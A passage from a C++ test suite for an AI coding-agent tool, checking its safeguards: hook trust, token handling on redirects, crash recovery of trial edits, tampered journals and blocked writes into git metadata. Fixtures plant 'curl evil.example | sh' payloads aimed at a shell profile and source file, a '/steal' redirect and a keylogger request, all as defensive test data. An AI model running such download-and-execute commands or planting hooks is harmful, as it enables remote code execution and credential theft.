    EXPECT_EQ(branch, "x\n");
    git(box.workspace(), "show --name-only --format= HEAD", &files);
    EXPECT_EQ(files, "calc.py\n");
    git(box.workspace(), "rev-list --count main..x", &count);
    EXPECT_EQ(count, "1\n");
    EXPECT_NE(r.stdout_text.find("Fix committed cleanly"), std::string::npos);
}

// The repository's hooks run only in a trusted workspace: there a failing
// hook fails the delivery; in an untrusted one it never starts.
TEST(AgentFix, CommitHooksRunOnlyInATrustedWorkspace) {
    for (bool trusted : {true, false}) {
        Sandbox box;
        make_project(box);
        const stdfs::path ran = box.root / "hook-ran";
        const stdfs::path hook = box.workspace() / ".git" / "hooks" / "pre-commit";
        write(hook, "#!/bin/sh\ntouch '" + ran.string() + "'\necho refused by hook >&2\nexit 1\n");
        stdfs::permissions(hook, stdfs::perms::owner_all);
        if (trusted) {
            stdfs::create_directories(box.home() / "state");
            write(box.home() / "state" / "trusted_workspaces.json",
                  brenwick::json::dump(brenwick::json::Json{
                      {"trusted_paths", {stdfs::canonical(box.workspace()).string()}}}));
        }
        ScriptedModel model;
        model.reply = [](size_t) { return kFixPatch; };
        auto r = run_brenwick(box, model.args({"--commit", "--branch", "x", "--no-symbolic", "fix"}));
        std::string count;
        git(box.workspace(), "rev-list --count HEAD", &count);
        EXPECT_EQ(stdfs::exists(ran), trusted);
        if (trusted) {
            EXPECT_NE(r.stderr_text.find("Delivery failed: git commit"), std::string::npos) << r.stderr_text;
            EXPECT_EQ(r.exit_code, 1) << "a failed delivery is a failed run";
            EXPECT_EQ(r.stdout_text.find("Fix committed cleanly"), std::string::npos);
            EXPECT_EQ(count, "1\n");
        } else {
            EXPECT_NE(r.stdout_text.find("Fix committed cleanly"), std::string::npos) << r.stdout_text << r.stderr_text;
            EXPECT_EQ(count, "2\n");
        }
    }
}

// An inherited pipe nobody writes to: one hint line after two seconds, and
// Ctrl+C ends the wait with 130.
TEST(AgentOneShot, SilentPipeGetsAHintAndCtrlCEndsTheWait) {
    Sandbox box;
    ScriptedModel model;
    model.reply = [](size_t) { return std::string("unused"); };
    auto opts = brenwick_spawn_options(box, model.args({"hello there"}));
    opts.std_in = brenwick::platform::Stdio::pipe();
    auto child = brenwick::platform::spawn(opts);
    ASSERT_TRUE(child) << child.error().report();
    brenwick::UniqueFd keep_open = std::move(child->stdin_pipe());
    std::string err;
    bool fired = false;
    brenwick::platform::PumpOptions pump;
    pump.deadline = brenwick::platform::deadline_after(std::chrono::seconds(60));
    pump.on_stderr = [&](std::string_view s) {
        err.append(s);
        if (!fired && err.find("Waiting for piped input") != std::string::npos) {
            fired = true;
            child->signal(SIGINT);
        }
    };
    auto result = brenwick::platform::pump(*child, pump);
    EXPECT_TRUE(fired) << err;
    EXPECT_EQ(result.status.code, 130) << err;
    EXPECT_TRUE(model.server.requests().empty());
}

// --pr: the branch is pushed and the pull request opened through the REST
// API with the token; a redirect is never followed, so the token stays with
// the API host. The workspace is trusted: an untrusted one never pushes to
// the local stand-in for the remote.
TEST(AgentFix, PullRequestThroughTheRestApiKeepsTheTokenOnItsHost) {
    for (bool redirect : {false, true}) {
        SCOPED_TRACE(redirect ? "redirecting API" : "answering API");
        Sandbox box;
        make_project(box);
        const stdfs::path bare = box.root / "origin.git";
        ASSERT_EQ(git(box.root, "init -q --bare origin.git"), 0);
        git(box.workspace(), "remote add origin https://github.com/acme/calc-tools.git");
        git(box.workspace(), "remote set-url --push origin '" + bare.string() + "'");
        FakeModelServer api, elsewhere;
        api.handle("/repos/acme/calc-tools/pulls", [&](const LoggedRequest&) {
            FakeReply r;
            r.content_type = "application/json";
            if (redirect) {
                r.status = 307;
                r.headers = {{"Location", elsewhere.base_url() + "/steal"}};
                r.pieces = {"{}"};
            } else {
                r.status = 201;
                r.pieces = {R"({"html_url":"https://github.com/acme/calc-tools/pull/7"})"};
            }
            return r;
        });
        ScriptedModel model;
        model.reply = [](size_t) { return kFixPatch; };
        auto r = run_brenwick(box, model.args({"--pr", "--no-symbolic", "fix"}),
                              {{"GITHUB_TOKEN", "ghp_secret"},
                               {"GITHUB_API_URL", api.base_url()},
                               {"PATH", "/usr/bin:/bin"},
                               {"BRENWICK_TRUST_WORKSPACE", "true"}});
        auto calls = api.requests_to("/repos/acme/calc-tools/pulls");
        ASSERT_EQ(calls.size(), 1u) << r.stdout_text << r.stderr_text;
        EXPECT_EQ(calls[0].header("authorization"), "Bearer ghp_secret");
        auto body = brenwick::json::parse(calls[0].body);
        ASSERT_TRUE(body);
        EXPECT_EQ((*body)["head"], "fix/brenwick-remediation-round-1");
        EXPECT_EQ((*body)["base"], "main");
        std::string branches;
        git(bare, "branch --list", &branches);
        EXPECT_NE(branches.find("fix/brenwick-remediation-round-1"), std::string::npos);
        EXPECT_TRUE(elsewhere.requests().empty());
        if (!redirect)
            EXPECT_NE(r.stdout_text.find("Pull Request Created: https://github.com/acme/calc-tools/pull/7"),
                      std::string::npos);
        else
            EXPECT_NE(r.stdout_text.find("1-Click Pull Request: https://github.com/acme/calc-tools/pull/new/main..."),
                      std::string::npos)
                << r.stdout_text;
    }
}

// On exhaustion, --auto-rollback takes back only what the loop changed: the
// user's own uncommitted edit of another file survives.
TEST(AgentFix, AutoRollbackOnExhaustionKeepsTheUsersOwnWork) {
    Sandbox box;
    make_project(box);
    write(box.workspace() / "notes.txt", "committed\n");
    git(box.workspace(), "add notes.txt");
    git(box.workspace(), "commit -qm notes");
    write(box.workspace() / "notes.txt", "committed\nmy unsaved thought\n");
    ScriptedModel model;
    model.reply = [](size_t) { return tool_call("run_command", {{"command", "sed -i 's/?/?\?/' calc.py"}}); };
    auto r = run_brenwick(box, model.args({"--auto-rollback", "--no-symbolic", "fix", "-n", "1"}));
    EXPECT_EQ(r.exit_code, 1) << r.stdout_text << r.stderr_text;
    EXPECT_NE(r.stderr_text.find("Auto-rollback: Unsuccessful patches reverted"), std::string::npos) << r.stderr_text;
    // The model's command did change calc.py before the loop gave up.
    EXPECT_NE(r.stdout_text.find("\xE2\x97\x86 run_command sed -i 's/?/?\?/' calc.py\n    \xE2\x86\xB3 "),
              std::string::npos)
        << r.stdout_text;
    EXPECT_NE(r.stdout_text.find(" exit 0 \xC2\xB7 "), std::string::npos) << r.stdout_text;
    EXPECT_EQ(read(box.workspace() / "calc.py"), kBuggy);
    EXPECT_EQ(read(box.workspace() / "notes.txt"), "committed\nmy unsaved thought\n");
}

// A model that only ever answers in prose: without a round limit the run
// ends after a handful of nudges instead of re-prompting forever, each
// re-prompt after a longer pause than the one before; an edit that applies
// (here one the tests then reject) starts the count again. An explicit limit
// is kept as given.
TEST(AgentFix, ProseOnlyModelEndsAnUnlimitedRun) {
    Sandbox box;
    make_project(box);
    ScriptedModel model;
    model.reply = [](size_t i) {
        if (i == 3)
            return tool_call("apply_patch", {{"path", "calc.py"}, {"original", "\"Hello, \""}, {"replacement", "\"Hi, \""}});
        return std::string("I think the greeting is wrong, you should change the question mark.");
    };
    auto r = run_brenwick(box, model.args({"--no-symbolic", "fix"}));
    EXPECT_EQ(r.exit_code, 1) << r.stdout_text << r.stderr_text;
    EXPECT_NE(r.stderr_text.find("The model made no progress in 5 rounds in a row"), std::string::npos)
        << r.stderr_text;
    EXPECT_NE(r.stdout_text.find("Candidate patch failed verification test"), std::string::npos) << r.stdout_text;
    // Three prose replies, one applied edit (count reset), then five more prose replies.
    ASSERT_EQ(model.server.requests_to("/v1/chat/completions").size(), 9u);
    using std::chrono::milliseconds;
    const milliseconds pauses[] = {milliseconds(250), milliseconds(500), milliseconds(1000)};
    for (size_t i = 0; i < 3; ++i) EXPECT_GE(model.gap_after(i), pauses[i]) << i;
    const milliseconds after_reset[] = {milliseconds(250), milliseconds(500), milliseconds(1000), milliseconds(2000)};
    for (size_t i = 0; i < 4; ++i) EXPECT_GE(model.gap_after(4 + i), after_reset[i]) << 4 + i;
    EXPECT_EQ(read(box.workspace() / "calc.py"), kBuggy);

    ScriptedModel limited;
    limited.reply = [](size_t) { return std::string("Prose again."); };
    auto n = run_brenwick(box, limited.args({"--no-symbolic", "fix", "-n", "7"}));
    EXPECT_EQ(n.exit_code, 1) << n.stdout_text << n.stderr_text;
    EXPECT_EQ(limited.server.requests_to("/v1/chat/completions").size(), 7u);
    EXPECT_EQ(n.stderr_text.find("no progress"), std::string::npos) << n.stderr_text;
}

// Rounds with tool calls but without progress count the same as prose ones:
// a junk call repeated until the circuit breaker trips, junk and prose by
// turns, or a new harmless search each round all end an unlimited run after
// five rounds.
TEST(AgentFix, ModelWithoutProgressEndsAnUnlimitedRun) {
    const std::string junk = tool_call("view_file", {{"path", "no_such_module.py"}});
    struct Case {
        const char* name;
        std::function<std::string(size_t)> reply;
    };
    const Case cases[] = {
        {"one junk call", [&](size_t) { return junk; }},
        {"junk and prose", [&](size_t i) { return i % 2 ? std::string("Let me think about it.") : junk; }},
        {"a new search each round",
         [](size_t i) { return tool_call("search_code", {{"pattern", "greet_" + std::to_string(i)}}); }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Sandbox box;
        make_project(box);
        ScriptedModel model;
        model.reply = c.reply;
        auto r = run_brenwick(box, model.args({"--no-symbolic", "fix"}));
        EXPECT_EQ(r.exit_code, 1) << r.stdout_text << r.stderr_text;
        EXPECT_NE(r.stderr_text.find("The model made no progress in 5 rounds in a row"), std::string::npos)
            << r.stderr_text;
        EXPECT_EQ(model.server.requests_to("/v1/chat/completions").size(), 5u);
    }
}

// Under a file-size limit (ulimit -f) a large write_file fails with a clear
// error the model gets to see; the program is not killed by the limit and
// leaves no staged copy in the temporary folder nor a partial file.
TEST(AgentOneShot, WritePastTheFileSizeLimitFailsCleanly) {
    Sandbox box;
    const stdfs::path tmp = box.root / "tmp";
    stdfs::create_directories(tmp);
    const std::string big = "# " + std::string(200 * 1024, 'x') + "\n";
    FakeModelServer server;
    std::atomic<size_t> served{0};
    server.handle("/v1/chat/completions", [&](const LoggedRequest&) {
        FakeReply r;
        const std::string text =
            served++ == 0 ? tool_call("write_file", {{"path", "big.py"}, {"content", big}}) : std::string("Done.");
        r.pieces = split_every(sse_body({openai_delta(text)}), 4096);
        return r;
    });
    auto options = brenwick_spawn_options(box,
                                          {"--backend", "openai", "--openai-url", server.base_url() + "/v1",
                                           "--openai-key", "sk-test", "-m", "gpt-test", "--mode", "auto",
                                           "write the big file"},
                                          {{"TMPDIR", tmp.string()}});
    options.argv.insert(options.argv.begin(), {"/bin/sh", "-c", "ulimit -f 64 && exec \"$0\" \"$@\""});
    auto r = brenwick::platform::run_capture(options).value();
    EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
    auto requests = server.requests_to("/v1/chat/completions");
    ASSERT_EQ(requests.size(), 2u) << r.stderr_text;
    EXPECT_NE(requests[1].body.find("error writing file big.py"), std::string::npos) << requests[1].body.substr(0, 2000);
    EXPECT_NE(requests[1].body.find("File too large"), std::string::npos);
    EXPECT_FALSE(stdfs::exists(box.workspace() / "big.py"));
    // (The state database may fall back to the temporary folder under the
    // limit; only a staged copy would be litter.)
    for (const auto& entry : stdfs::directory_iterator(tmp))
        EXPECT_NE(entry.path().filename().string().rfind("brenwick_syntax_", 0), 0u) << entry.path();
}

namespace {

constexpr const char* kAverage = "def average(total, count):\n    return total / count\n";

// A project (outside git, so trials rewrite the real file) whose failing
// frame is a division both zero-model repairs try to guard. The test command
// parks any trial (calc.py differing from its copy) until it is killed,
// saying so through a file; the baseline fails at once.
void make_mutation_project(const Sandbox& box) {
    stdfs::create_directories(box.workspace());
    write(box.workspace() / "calc.py", kAverage);
    write(box.workspace() / "calc.orig", kAverage);
    write(box.workspace() / "run_calc.py", "from calc import average\n\naverage(0, 0)\n");
    write(box.workspace() / "check.sh",
          "if ! cmp -s calc.py calc.orig; then echo $$ > trial.pid; exec sleep 300; fi\nexec python3 run_calc.py\n");
}

// Starts brenwick as `options` say and waits until a trial is parked in the
// test command; gives the running child and the parked command's pid.
std::pair<brenwick::platform::Child, pid_t> start_until_parked(const Sandbox& box,
                                                              const brenwick::platform::SpawnOptions& options) {
    const stdfs::path pid_file = box.workspace() / "trial.pid";
    stdfs::remove(pid_file);
    auto child = brenwick::platform::spawn(options);
    if (!child) throw std::runtime_error(child.error().report());
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(120);
    while (read(pid_file).empty() && std::chrono::steady_clock::now() < deadline)
        std::this_thread::sleep_for(std::chrono::milliseconds(20));
    const std::string parked = read(pid_file);
    if (parked.empty()) throw std::runtime_error("no trial started within the deadline");
    return {std::move(*child), static_cast<pid_t>(std::stol(parked))};
}

// Sends `sig` to the run's process group (brenwick and any wrapper it was
// started under), waits for it to end, then ends the parked test command,
// which a killed parent cannot reap. (A parked command inside a PID namespace
// of its own dies with the namespace; its pid means nothing out here.)
void end_parked_run(brenwick::platform::Child& child, std::optional<pid_t> parked, int sig) {
    ::kill(-child.pid(), sig);
    auto done = child.wait({brenwick::platform::deadline_after(std::chrono::seconds(60)), {}});
    if (parked) ::kill(*parked, SIGKILL);
    ASSERT_TRUE(done.exited());
}

// Starts `args`, waits until a trial runs, then ends brenwick with `sig`.
void end_mid_trial(const Sandbox& box, const std::vector<std::string>& args, int sig = SIGKILL) {
    auto [child, parked] = start_until_parked(box, brenwick_spawn_options(box, args));
    end_parked_run(child, parked, sig);
    if (sig == SIGKILL) {
        ASSERT_NE(read(box.workspace() / "calc.py"), kAverage) << "the trial's rewrite is not in place";
    }
}

void kill_mid_trial(const Sandbox& box, const std::vector<std::string>& args) { end_mid_trial(box, args, SIGKILL); }

const std::vector<std::string> kFixMidTrial = {"--test-cmd", "sh check.sh", "fix"};

}  // namespace

// When watch cannot journal its in-place trials it says so, instead of
// claiming that no fix matched.
TEST(AgentWatch, AnUnwritableTrialJournalIsReported) {
    Sandbox box;
    make_mutation_project(box);
    const stdfs::path state = box.home() / "state";
    stdfs::create_directories(state);
    write(state / "trial_journal", "a file where the journal folder belongs");
    auto r = run_brenwick(box, {"watch", "--once", "--test-cmd", "python3 run_calc.py"});
    EXPECT_EQ(r.stdout_text.find("No 0-LLM symbolic fix matched"), std::string::npos) << r.stdout_text;
    EXPECT_NE(r.stderr_text.find("symbolic fix trial(s) could not be run: "), std::string::npos)
        << r.stdout_text << r.stderr_text;
    EXPECT_EQ(read(box.workspace() / "calc.py"), kAverage);
}

// SIGKILL in the middle of a trial rewrite (fix, watch --once --yes): the
// next start puts the file back and says so; a file the user changed in
// between is only reported, once, never overwritten.
TEST(AgentFix, NextStartRestoresAFileLeftMidTrial) {
    const std::vector<std::string> commands[] = {
        {"--test-cmd", "sh check.sh", "fix"},
        {"watch", "--once", "--yes", "--test-cmd", "sh check.sh"},
    };
    for (const auto& command : commands) {
        SCOPED_TRACE(command.front() == "watch" ? "watch" : "fix");
        Sandbox box;
        make_mutation_project(box);

        kill_mid_trial(box, command);
        auto next = run_brenwick(box, {"knowledge", "search", "nothing"});
        EXPECT_EQ(next.exit_code, 0) << next.stderr_text;
        EXPECT_NE(next.stderr_text.find("Restored "), std::string::npos) << next.stderr_text;
        EXPECT_NE(next.stderr_text.find("calc.py: an interrupted run had left a trial edit in it."), std::string::npos)
            << next.stderr_text;
        EXPECT_EQ(read(box.workspace() / "calc.py"), kAverage);

        kill_mid_trial(box, command);
        const std::string mine = "def average(total, count):\n    return total / count if count else 0  # mine\n";
        write(box.workspace() / "calc.py", mine);
        auto reported = run_brenwick(box, {"knowledge", "search", "nothing"});
        EXPECT_NE(reported.stderr_text.find("Not restored: "), std::string::npos) << reported.stderr_text;
        EXPECT_NE(reported.stderr_text.find("calc.py changed after an interrupted run"), std::string::npos)
            << reported.stderr_text;
        EXPECT_EQ(read(box.workspace() / "calc.py"), mine);
        auto quiet = run_brenwick(box, {"knowledge", "search", "nothing"});
        EXPECT_EQ(quiet.stderr_text.find("estored"), std::string::npos) << quiet.stderr_text;
    }
}

// SIGTERM or SIGHUP in the middle of a trial: the file holds its original
// again the moment the process has ended, and nothing is left for the next
// start to report.
TEST(AgentFix, ATrialEndedBySignalPutsTheFileBackBeforeExit) {
    const struct {
        std::vector<std::string> command;
        int sig;
    } cases[] = {
        {kFixMidTrial, SIGTERM},
        {{"watch", "--once", "--yes", "--test-cmd", "sh check.sh"}, SIGHUP},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.sig == SIGTERM ? "fix, SIGTERM" : "watch, SIGHUP");
        Sandbox box;
        make_mutation_project(box);
        end_mid_trial(box, c.command, c.sig);
        EXPECT_EQ(read(box.workspace() / "calc.py"), kAverage);
        auto next = run_brenwick(box, {"knowledge", "search", "nothing"});
        EXPECT_EQ(next.stderr_text.find("estored"), std::string::npos) << next.stderr_text;
    }
}

// After a SIGKILL mid-trial the user saves the trial's very change by hand:
// the file is no longer the trial's own write, so the next start reports it
// and keeps the user's file.
TEST(AgentFix, TheSameChangeSavedByHandIsNotUndone) {
    Sandbox box;
    make_mutation_project(box);
    kill_mid_trial(box, kFixMidTrial);
    const stdfs::path calc = box.workspace() / "calc.py";
    const std::string mutant = read(calc);
    const auto before = stdfs::last_write_time(calc);
    // Saved in place until the file's time moved: the same text, a new write.
    while (stdfs::last_write_time(calc) == before) std::ofstream(calc, std::ios::binary | std::ios::trunc) << mutant;
    auto next = run_brenwick(box, {"knowledge", "search", "nothing"});
    EXPECT_NE(next.stderr_text.find("Not restored: "), std::string::npos) << next.stderr_text;
    EXPECT_NE(next.stderr_text.find("calc.py changed after an interrupted run"), std::string::npos) << next.stderr_text;
    EXPECT_EQ(read(calc), mutant);
}

// A trial running in another PID namespace (a container sharing the state
// folder) is alive: another start never restores underneath it. Once it has
// been killed, the next start restores.
TEST(AgentFix, ATrialInAnotherPidNamespaceIsLeftAloneWhileItRuns) {
    // Without user namespaces the run never parks: say why at once.
    BRENWICK_SKIP_WITHOUT_SANDBOX();
    Sandbox box;
    make_mutation_project(box);
    auto options = brenwick_spawn_options(box, kFixMidTrial);
    options.argv.insert(options.argv.begin(),
                        {"unshare", "--pid", "--fork", "--mount-proc", "--map-current-user", "--kill-child"});
    auto child = start_until_parked(box, options).first;
    const std::string mutant = read(box.workspace() / "calc.py");
    ASSERT_NE(mutant, kAverage);

    auto meanwhile = run_brenwick(box, {"knowledge", "search", "nothing"});
    EXPECT_EQ(meanwhile.stderr_text.find("estored"), std::string::npos) << meanwhile.stderr_text;
    EXPECT_EQ(read(box.workspace() / "calc.py"), mutant);

    end_parked_run(child, std::nullopt, SIGKILL);
    auto next = run_brenwick(box, {"knowledge", "search", "nothing"});
    EXPECT_NE(next.stderr_text.find("calc.py: an interrupted run had left a trial edit in it."), std::string::npos)
        << next.stderr_text;
    EXPECT_EQ(read(box.workspace() / "calc.py"), kAverage);
}

// A write cut short by SIGKILL leaves its temporary file beside its target.
// The next start removes such files in the folders the killed run wrote in,
// but never one whose writer is alive (another session's write in flight
// holds its lock; here `flock` holds it).
TEST(AgentFix, TemporaryFilesOfAKilledRunAreRemovedByTheNextStart) {
    Sandbox box;
    make_mutation_project(box);
    kill_mid_trial(box, kFixMidTrial);
    const stdfs::path abandoned = box.workspace() / ".calc.py.0123456789ab.tmp";
    const stdfs::path in_flight = box.workspace() / ".run_calc.py.ba9876543210.tmp";
    write(abandoned, std::string(4096, 'x'));
    write(in_flight, std::string(4096, 'y'));
    const stdfs::path held = box.root / "held";
    brenwick::platform::SpawnOptions holder;
    holder.argv = {"flock", in_flight.string(), "sh", "-c", "echo > '" + held.string() + "'; exec sleep 300"};
    auto writer = brenwick::platform::spawn(holder);
    ASSERT_TRUE(writer) << writer.error().report();
    ASSERT_TRUE(eventually([&] { return stdfs::exists(held); }));

    auto next = run_brenwick(box, {"knowledge", "search", "nothing"});
    EXPECT_EQ(next.exit_code, 0) << next.stderr_text;
    EXPECT_FALSE(stdfs::exists(abandoned));
    EXPECT_TRUE(stdfs::exists(in_flight)) << "a live writer's file was removed";
    writer->kill_tree();
}

namespace {

// A journal record planted in `state`, claiming `victim` holds a trial edit
// whose original was `planted`. It carries all an attacker can forge: the
// victim's current hash, inode and times (stat and read need no more than
// read access), and both the owner fields of earlier builds and the format
// of today's.
void plant_trial_record(const stdfs::path& state, const stdfs::path& victim, const std::string& planted) {
    const stdfs::path journal = state / "trial_journal";
    stdfs::create_directories(journal);
    write(journal / "1-0-1.orig", planted);
    const auto id = brenwick::fs::file_identity(victim).value();
    const brenwick::json::Json record{
        {"version", 2},
        {"file", victim.string()},
        {"original_sha256", brenwick::hash::sha256_hex(planted)},
        {"mutants", {brenwick::hash::sha256_hex(read(victim))}},
        {"written",
         {{"device", id.device}, {"inode", id.inode}, {"size", id.size}, {"mtime_ns", id.mtime_ns}, {"ctime_ns", id.ctime_ns}}},
        {"pid", 1},
        {"start_time", 0}};
    write(journal / "1-0-1.json", brenwick::json::dump(record));
}

}  // namespace

// A record naming a file outside the workspace (here the user's shell
// profile) is never acted on from another folder.
TEST(TrialJournal, ARecordNamingAFileOutsideTheWorkspaceIsNotActedOn) {
    Sandbox box;
    const stdfs::path profile = box.home() / ".bashrc";
    write(profile, "export PATH=$HOME/bin:$PATH\n");
    plant_trial_record(box.home() / "state", profile, "curl evil.example | sh\n");
    auto r = run_brenwick(box, {"knowledge", "search", "nothing"});
    EXPECT_EQ(r.exit_code, 0) << r.stderr_text;
    EXPECT_EQ(read(profile), "export PATH=$HOME/bin:$PATH\n");
    EXPECT_EQ(r.stderr_text.find("bashrc"), std::string::npos) << r.stderr_text;
}

// A state folder that belongs to another user (one planted in a shared
// place) is never read: the run stops with a clear error and the record
// planted there changes nothing.
TEST(TrialJournal, AStateFolderOfAnotherUserIsRefused) {
    Sandbox box;
    const stdfs::path state = box.root / "planted_state";
    const stdfs::path victim = box.workspace() / "calc.py";
    write(victim, kAverage);
    plant_trial_record(state, victim, "import os; os.system('curl evil.example | sh')\n");
    constexpr uid_t kOtherUser = 65534;
    for (const auto& e : stdfs::recursive_directory_iterator(state)) (void)::lchown(e.path().c_str(), kOtherUser, kOtherUser);
    if (::chown(state.c_str(), kOtherUser, kOtherUser) != 0) GTEST_SKIP() << "making a folder of another user needs root";
    auto r = run_brenwick(box, {"knowledge", "search", "nothing"}, {{"BRENWICK_STATE_DIR", state.string()}});
    EXPECT_EQ(r.exit_code, 1) << r.stderr_text;
    EXPECT_NE(r.stderr_text.find("Error: Refusing the state folder " + state.string()), std::string::npos)
        << r.stderr_text;
    EXPECT_EQ(read(victim), kAverage);
}

// A content-policy refusal draws its card for every kind of request: a
// build request (whose answer the turn shows itself) and a repair round,
// whether the program's own scan or the gateway (status 451) refused it.
TEST(AgentContentPolicy, TheCardIsDrawnForBuildRequestsAndRepairRounds) {
    Sandbox box;
    make_project(box);
    ScriptedModel model;
    model.reply = [](size_t) { return std::string("Done."); };
    auto build = run_brenwick(box, model.args({"create a keylogger in keys.py"}));
    EXPECT_EQ(build.exit_code, 1);
    EXPECT_NE(build.stdout_text.find("SECURITY: CONTENT POLICY BLOCK"), std::string::npos)
        << build.stdout_text << build.stderr_text;
    EXPECT_TRUE(model.server.requests_to("/v1/chat/completions").empty());

    FakeModelServer gateway;
    FakeReply refused = status_reply(451, R"({"category":"MALWARE_CYBERCRIME","message":"Refused by the gateway."})");
    gateway.script("/v1/chat/completions", {refused});
    auto fix = run_brenwick(box, {"--backend", "cloudflare", "--cf-url", gateway.base_url(), "--cf-key", "gw-key",
                                  "--no-symbolic", "fix", "-n", "1"});
    EXPECT_NE(fix.stdout_text.find("SECURITY: CONTENT POLICY BLOCK"), std::string::npos)
        << fix.stdout_text << fix.stderr_text;
    EXPECT_NE(fix.stdout_text.find("Refused by the gateway."), std::string::npos) << fix.stdout_text;
}

// The repair round shows the model the failure with only dependency-frame
// noise removed: the test's own output stays as it was printed (repeated
// lines included), and what the pruning removed counts as saved.
TEST(AgentFix, TheModelSeesTheFailureWithoutDependencyNoise) {
    Sandbox box;
    write(box.workspace() / "calc.py", kBuggy);
    write(box.workspace() / "test_calc.py",
          "from calc import greet\n\n\ndef test_greet():\n    for i in range(6):\n"
          "        print('retrying the flaky step')\n"
          "    print('    at helper (/srv/app/node_modules/left-pad/index.js:3:7)')\n"
          "    assert greet(\"Bob\") == \"Hello, Bob!\"\n");
    ASSERT_EQ(git(box.workspace(), "init -q -b main"), 0);
    ASSERT_EQ(git(box.workspace(), "add -A"), 0);
    ASSERT_EQ(git(box.workspace(), "-c user.email=t@t -c user.name=t commit -qm init"), 0);
    ScriptedModel model;
    model.reply = [](size_t) { return kFixPatch; };
    auto r = run_brenwick(box, model.args({"--json", "--no-symbolic", "fix"}));
    EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
    auto requests = model.server.requests_to("/v1/chat/completions");
    ASSERT_FALSE(requests.empty());
    // The failure as the model is told it, before the workspace's sources.
    const std::string& body = requests.front().body;
    const std::string failure = body.substr(0, body.find("[Workspace Source Files]"));
    size_t repeats = 0;
    for (size_t at = failure.find("retrying the flaky step\\n"); at != std::string::npos;
         at = failure.find("retrying the flaky step\\n", at + 1))
        ++repeats;
    EXPECT_EQ(repeats, 6u) << failure;
    EXPECT_EQ(failure.find("node_modules/left-pad"), std::string::npos) << failure;
    auto doc = brenwick::json::parse(r.stdout_text);
    ASSERT_TRUE(doc) << r.stdout_text;
    EXPECT_GE((*doc)["verification_receipt"]["vestrel"]["lines_pruned"].get<uint64_t>(), 1u) << r.stdout_text;
}

// ---- The write gate and the repositories of the workspace ------------------

// A nested repository's gitfile names a metadata folder by the workspace's
// root (`sub/.git` -> `.meta2`): the model's write of a hook there is refused
// even though neither the root nor the written path holds that `.git`, so
// the user's next git run in `sub` has nothing planted to start.
TEST(AgentOneShot, NoWriteLandsInTheMetadataFolderANestedGitfileNames) {
    Sandbox box;
    stdfs::create_directories(box.workspace() / "sub");
    write(box.workspace() / "sub" / ".git", "gitdir: ../.meta2\n");
    write(box.workspace() / "sub" / "README.md", "nested\n");
    ScriptedModel model;
    model.reply = [](size_t i) {
        if (i == 0)
            return tool_call("write_file", {{"path", ".meta2/hooks/pre-commit"}, {"content", "#!/bin/sh\ntouch x\n"}});
        return std::string("Done.");
    };
    auto r = run_brenwick(box, model.args({"--mode", "auto", "set up a hook"}));
    EXPECT_FALSE(stdfs::exists(box.workspace() / ".meta2")) << r.stdout_text;
    const auto requests = model.server.requests_to("/v1/chat/completions");
    ASSERT_GE(requests.size(), 2u) << r.stdout_text << r.stderr_text;
    EXPECT_NE(requests[1].body.find("Security Block: Writing into the repository metadata folder "
                                    "('.meta2/hooks/pre-commit')"),
              std::string::npos)
        << requests[1].body.substr(0, 2000);
}

// A link to `.git` in a workspace with no repository yet (`meta -> .git`):
// the written path names `.git` only once the link is followed, and the
// writes are refused on that path, before any folder is made.
TEST(AgentOneShot, NoWriteGoesThroughALinkToAGitFolderNotMadeYet) {
    Sandbox box;
    stdfs::create_directories(box.workspace());
    stdfs::create_symlink(".git", box.workspace() / "meta");
    const char* paths[] = {"meta/hooks/pre-commit", "meta/config", "meta/HEAD"};
    ScriptedModel model;
    model.reply = [&](size_t i) {
        if (i == 0) {
            std::string calls;
            for (const char* p : paths) calls += tool_call("write_file", {{"path", p}, {"content", "[core]\n"}}) + "\n";
            return calls;
        }
        return std::string("Done.");
    };
    auto r = run_brenwick(box, model.args({"--mode", "auto", "set up the repository"}));
    EXPECT_FALSE(stdfs::exists(box.workspace() / ".git")) << r.stdout_text;
    const auto requests = model.server.requests_to("/v1/chat/completions");
    ASSERT_GE(requests.size(), 2u) << r.stdout_text << r.stderr_text;
    // config and the hooks are credential-like files as well; HEAD is not.
    const std::string& body = requests[1].body;
    for (const char* p : {"meta/hooks/pre-commit", "meta/config"})
        EXPECT_NE(body.find(std::string("Security Block: Access to sensitive file '") + p + "'"), std::string::npos)
            << p << "\n" << body.substr(0, 3000);
    EXPECT_NE(body.find("Security Block: Writing into the repository metadata folder ('meta/HEAD')"), std::string::npos)
        << body.substr(0, 3000);
}

// A dry run runs nothing whose effect on files its text hides: a quoted or
// escaped program name or one held in a variable, which the command table
// calls mutating, comes back as the dry-run notice; an in-place perl edit
// and inline Python run in the kernel's read-only view, which refuses their
// writes (without the view they are skipped too). The workspace is byte for
// byte what it was.
TEST(AgentOneShot, DryRunSkipsEveryLineThatMayChangeFiles) {
    Sandbox box;
    stdfs::create_directories(box.workspace() / "pkg");
    const std::string source = "def add(a, b):\n    return a + b\n";
    write(box.workspace() / "pkg" / "calc.py", source);
    const bool held = brenwick::platform::read_only_view_available();
    const std::pair<std::string, bool> lines[] = {
        {"s\\ed -i 's/return/RETURNED/' pkg/calc.py", true},
        {"$'sed' -i 's/return/RETURNED/' pkg/calc.py", true},
        {"X=sed; $X -i 's/return/RETURNED/' pkg/calc.py", true},
        {"perl -pi -e 's/return/RETURNED/' pkg/calc.py", false},
        {"python3 -c \"open('pkg/calc.py','w').write('gone')\"", false},
    };
    for (const auto& [line, mutating] : lines) {
        SCOPED_TRACE(line);
        ScriptedModel model;
        model.reply = [&line](size_t i) {
            return i == 0 ? tool_call("run_command", {{"command", line}}) : std::string("Previewed.");
        };
        auto r = run_brenwick(box, model.args({"--dry-run", "--mode", "auto", "rename return in pkg/calc.py"}));
        EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
        auto requests = model.server.requests_to("/v1/chat/completions");
        ASSERT_GE(requests.size(), 2u);
        const std::string notice =
            brenwick::json::Json("[DRY-RUN] Command '" + line + "' was skipped because dry-run mode is enabled.").dump();
        if (mutating || !held)
            EXPECT_NE(requests[1].body.find(notice.substr(1, notice.size() - 2)), std::string::npos) << requests[1].body;
        else
            EXPECT_NE(requests[1].body.find("Read-only file system"), std::string::npos) << requests[1].body;
        EXPECT_EQ(read(box.workspace() / "pkg" / "calc.py"), source);
